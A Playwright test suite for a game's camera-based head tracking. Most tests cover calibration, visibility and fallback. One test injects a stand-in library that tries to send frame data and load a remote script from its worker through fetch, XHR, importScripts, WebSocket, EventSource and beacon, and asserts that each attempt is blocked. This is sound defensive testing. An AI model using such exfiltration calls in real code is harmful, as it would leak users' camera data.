import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { WebSocketServer } from 'ws';
import { launch } from './browser';
import { Faces } from './faces';
import { SourceGame, watchNetwork } from './sources.page';
import { BRIDGE_REFUSED } from './tracker.page';

/**
 * The camera path in the page: chromium's own fake camera gives a real stream to the hidden video,
 * and the camera tracker's frame loop reads it. Only the face-landmark library is stood in for, by
 * a module served where the library's would be, whose detector gives whatever face the test sets.
 * The camera build reads in a worker where the platform has workers.
 */
const cameraURL = inject('cameraURL');
let browser: Browser;
beforeAll(async () => {
  browser = await launch(['--use-fake-device-for-media-stream', '--use-fake-ui-for-media-stream']);
});
afterAll(async () => {
  await browser?.close();
});

/**
 * The stand-in library, run wherever the camera runs it: in the camera's worker or on the page. It
 * hears the face to give, and tells what it was made with, over a channel of the page's origin.
 */
const DETECTOR = `const channel = new BroadcastChannel('test-face');
let face = { faceLandmarks: [] };
channel.onmessage = (e) => {
  if (e.data && 'face' in e.data) face = e.data.face ?? { faceLandmarks: [] };
};
channel.postMessage({ hello: true });
export const FaceLandmarker = {
  async createFromOptions(files, options) {
    const { modelAssetBuffer, ...base } = options.baseOptions;
    const made = { files, options: { ...options, baseOptions: base }, model: modelAssetBuffer.length };
    channel.postMessage({ made: { ...made, worker: typeof window === 'undefined' } });
    /* MORE */
    return { detectForVideo: () => face };
  },
};`;

/**
 * The stand-in as a library that tries every way out of its worker once it is made: posts to
 * another site and to the game's own, a request without credentials, a script from elsewhere, a
 * socket, an event stream and a beacon; what each gave is told to the page.
 */
function nosy(away: string, socket: string): string {
  const tries = `
    const tried = {};
    const attempt = async (name, run) => {
      try {
        await run();
        tried[name] = 'sent';
      } catch {
        tried[name] = 'blocked';
      }
    };
    const away = ${JSON.stringify(away)};
    await attempt('post elsewhere', () => fetch(away + '/log', { method: 'POST', body: 'usage' }));
    await attempt('get elsewhere', () => fetch(away + '/get'));
    await attempt('post home', () => fetch(new Request('./upload', { method: 'POST', body: 'frame' })));
    await attempt('put home', () => fetch('/upload', { method: 'PUT', body: 'frame' }));
    await attempt('xhr elsewhere', () => {
      const x = new XMLHttpRequest();
      x.open('POST', away + '/xhr');
      x.send('frame');
    });
    await attempt('script elsewhere', () => importScripts(away + '/script.js'));
    await attempt('socket', () => new WebSocket(${JSON.stringify(socket)}));
    await attempt('event stream', () => new EventSource(away + '/events'));
    await attempt('beacon', () => {
      if (!navigator.sendBeacon) throw new Error('none');
      if (!navigator.sendBeacon(away + '/beacon', 'frame')) throw new Error('refused');
    });
    channel.postMessage({ tried });`;
  return DETECTOR.replace('/* MORE */', tries);
}

/** The page's end of the stand-in's channel: `__setFace` gives the detector a face. */
const CHANNEL = `(() => {
  const channel = new BroadcastChannel('test-face');
  window.__face = null;
  channel.onmessage = (e) => {
    if (e.data?.hello) channel.postMessage({ face: window.__face });
    if (e.data?.made) window.__detector = e.data.made;
    if (e.data?.tried) window.__tried = e.data.tried;
  };
  window.__setFace = (f) => {
    window.__face = f;
    channel.postMessage({ face: f });
  };
})();`;

/** Where the platform has no workers, as on some browsers: the camera reads on the page. */
const NO_WORKERS = `Object.defineProperty(window, 'Worker', { value: undefined });`;

/** An empty WebAssembly module, compiled in no time: the stand-in needs no binary. */
const EMPTY_WASM = Buffer.from([0, 0x61, 0x73, 0x6d, 1, 0, 0, 0]);

/** The library's files where the tracker looks for them: the model (any bytes), the binary and the stand-in module. */
async function serveLibrary(page: Page, module = DETECTOR): Promise<void> {
  await page.route('**/vendor/face_landmarker.task', (r) =>
    r.fulfill({ status: 200, contentType: 'application/octet-stream', body: 'model' }),
  );
  await page.route('**/vendor/vision_wasm_internal.wasm', (r) =>
    r.fulfill({ status: 200, contentType: 'application/wasm', body: EMPTY_WASM }),
  );
  await page.route('**/vendor/vision_bundle.mjs', (r) =>
    r.fulfill({ status: 200, contentType: 'text/javascript', body: module }),
  );
}

/** A site without the model, whose server answers for a missing file with the game's page. */
const withoutModel = (page: Page) =>
  page.route('**/vendor/face_landmarker.task', (r) =>
    r.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html>' }),
  );

/** A page visibility of the test's choosing: the platform's own cannot be turned in a headless page. */
const VISIBILITY = `Object.defineProperty(document, 'visibilityState', {
  configurable: true,
  get: () => window.__hidden ? 'hidden' : 'visible',
});`;

const HEAD = {
  kind: 'head',
  centre: { yaw: 0, pitch: 0 },
  yaw: { lo: 0.15, hi: -0.15 },
  pitch: { lo: -0.1, hi: 0.1 },
};

interface CameraOptions {
  /** The stand-in library served, or none: a site without the camera files. */
  library?: string | null;
  /** The stored Access preferences beyond look mode. */
  prefs?: Record<string, unknown>;
  /** More script to run before the page's own. */
  before?: string;
  onPage?: (page: Page) => unknown;
}

async function withCamera(o: CameraOptions, body: (g: SourceGame) => Promise<void>) {
  const library = o.library === undefined ? DETECTOR : o.library;
  const g = await SourceGame.open(browser, cameraURL, {
    query: '?level=1',
    width: 1280,
    height: 800,
    noWorker: true,
    before: [VISIBILITY, CHANNEL, o.before ?? ''].join('\n'),
    storage: { 'sablo-access.v1:calibration': JSON.stringify({ head: HEAD }) },
    prefs: o.prefs,
    onPage: async (page) => {
      await (library ? serveLibrary(page, library) : withoutModel(page));
      await o.onPage?.(page);
    },
  });
  try {
    await body(g);
    // Look with passes Eye tracker on its way to Head, and chromium logs the bridge it could not reach.
    expect(g.l.a.g.errors.filter((e) => !BRIDGE_REFUSED.test(e))).toEqual([]);
  } finally {
    await g.close();
  }
}

const setFace = (page: Page, face: unknown) =>
  page.evaluate((f) => (window as unknown as { __setFace(f: unknown): void }).__setFace(f), face);

const setHidden = (page: Page, hidden: boolean) =>
  page.evaluate((h) => {
    (window as unknown as { __hidden: boolean }).__hidden = h;
    document.dispatchEvent(new Event('visibilitychange'));
  }, hidden);

describe('the camera', () => {
  it.each([
    ['in the camera worker', '', 'worker'],
    ['on the page, where there are no workers', NO_WORKERS, 'page'],
  ])(
    'reads %s: starts on Head, calibrates one dot on a current calibration, reads faces, and is released when Access is off',
    (_on, before, thread) =>
      withCamera({ before }, async (g) => {
        await setFace(g.page, Faces.faceResult({ yaw: 0, pitch: 0 }));
        await g.lookWith('Head');
        let s = await g.until((v) => v.phase === 'calibrating');
        expect([s.calibrating?.dots, await g.streaming()]).toEqual([1, true]);
        const made = await g.page.evaluate(
          () =>
            (window as unknown as { __detector: { options: unknown; model: number; worker: boolean } })
              .__detector,
        );
        expect(made.options).toMatchObject({
          runningMode: 'VIDEO',
          numFaces: 1,
          outputFacialTransformationMatrixes: true,
        });
        expect([made.model, made.worker, s.camera.thread]).toEqual([5, thread === 'worker', thread]);
        s = await g.until((v) => v.phase === 'camera');
        expect([await g.status(), await g.indicator()]).toEqual([
          'Camera ready. Look at a key and hold.',
          'Camera on, face seen',
        ]);
        expect(s.camera).toMatchObject({ running: true, live: 1, loaded: true, virtual: false });
        await setFace(g.page, Faces.noFace());
        await g.untilIndicator('Camera on, no face seen', 30000);
        await g.l.a.turn('Off');
        s = await g.state();
        expect([s.camera.running, await g.streaming(), await g.indicator()]).toEqual([false, false, null]);
      }),
  );

  it('stops while the page is hidden and runs again when shown, without a new calibration; the first look is not a choice', () =>
    withCamera({}, async (g) => {
      await setFace(g.page, Faces.faceResult({ yaw: 0, pitch: 0 }));
      await g.lookWith('Head');
      await g.until((v) => v.phase === 'camera');
      await setHidden(g.page, true);
      let s = await g.until((v) => !v.camera.running);
      expect([s.phase, await g.streaming()]).toEqual(['camera', false]);
      // Shown again with the head turned onto a key: it rests there without choosing it.
      const key = await g.l.centre('up');
      await setFace(g.page, Faces.faceResult(await g.poseAt(key.x, key.y)));
      await setHidden(g.page, false);
      s = await g.until((v) => v.camera.running && v.current === 'up');
      expect([s.phase, s.calibrating, await g.streaming()]).toEqual(['camera', null, true]);
      await g.page.waitForTimeout(1500);
      s = await g.state();
      expect([s.current, s.blocked, s.sent]).toEqual(['up', 'up', 0]);
    }));

  it('loads the library as the page opens with Head stored, before the camera is asked for', () =>
    withCamera(
      {
        prefs: { look: 'head' },
        // The platform has yet to ask about the camera: the silent start waits for a look or a tap.
        before: `navigator.permissions.query = async () => ({ state: 'prompt' });`,
      },
      async (g) => {
        const made = await g.page.waitForFunction(
          () => (window as unknown as { __detector?: { worker: boolean } }).__detector,
        );
        expect((await made.jsonValue())?.worker).toBe(true);
        const s = await g.state();
        expect([s.phase, s.camera.loaded, s.camera.thread, await g.streaming()]).toEqual([
          'prompt',
          true,
          'worker',
          false,
        ]);
      },
    ));

  it('keeps the worker off the network but for its own files: nothing the library sends leaves the device', async () => {
    const hits: string[] = [];
    const away: Server = createServer((req, res) => {
      hits.push(`${req.method} ${req.url}`);
      res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/javascript' }).end('');
    });
    await new Promise<void>((done) => away.listen(0, '127.0.0.1', done));
    const sockets = new WebSocketServer({ host: '127.0.0.1', port: 0 });
    let connections = 0;
    sockets.on('connection', () => connections++);
    await new Promise<void>((done) => sockets.once('listening', done));
    const awayURL = `http://127.0.0.1:${(away.address() as AddressInfo).port}`;
    const socketURL = `ws://127.0.0.1:${(sockets.address() as AddressInfo).port}/`;
    // Every request of the page and its workers is a read of the game's own files; the only
    // socket is the page's look for the gaze bridge on its way past Eye tracker.
    const network = watchNetwork(new URL(cameraURL).origin, /^ws:\/\/127\.0\.0\.1:\d+\/gaze$/);
    try {
      await withCamera({ library: nosy(awayURL, socketURL), onPage: network.watch }, async (g) => {
        await setFace(g.page, Faces.faceResult({ yaw: 0, pitch: 0 }));
        await g.lookWith('Head');
        const s = await g.until((v) => v.phase === 'camera');
        expect(s.camera.thread).toBe('worker');
        const tried = await g.page.waitForFunction(() => (window as unknown as { __tried?: object }).__tried);
        expect(await tried.jsonValue()).toEqual({
          'post elsewhere': 'blocked',
          'get elsewhere': 'blocked',
          'post home': 'blocked',
          'put home': 'blocked',
          'xhr elsewhere': 'blocked',
          'script elsewhere': 'blocked',
          socket: 'blocked',
          'event stream': 'blocked',
          beacon: 'blocked',
        });
        await g.page.waitForTimeout(300);
      });
      expect([network.outside(), hits, connections]).toEqual([[], [], 0]);
    } finally {
      away.close();
      sockets.close();
    }
  });

  it('falls back to the pointer with words on a site without the camera files, and lets the camera go', () =>
    withCamera({ library: null }, async (g) => {
      await g.lookWith('Head');
      const s = await g.until((v) => v.phase === 'pointer' && v.look === 'pointer');
      expect([
        await g.status(),
        s.camera.running,
        await g.streaming(),
        await g.page.locator('#access-look').innerText(),
      ]).toEqual([
        'This site does not have the camera files Head and Eyes need. Look and hold by pointer.',
        false,
        false,
        'Pointer',
      ]);
    }));
});
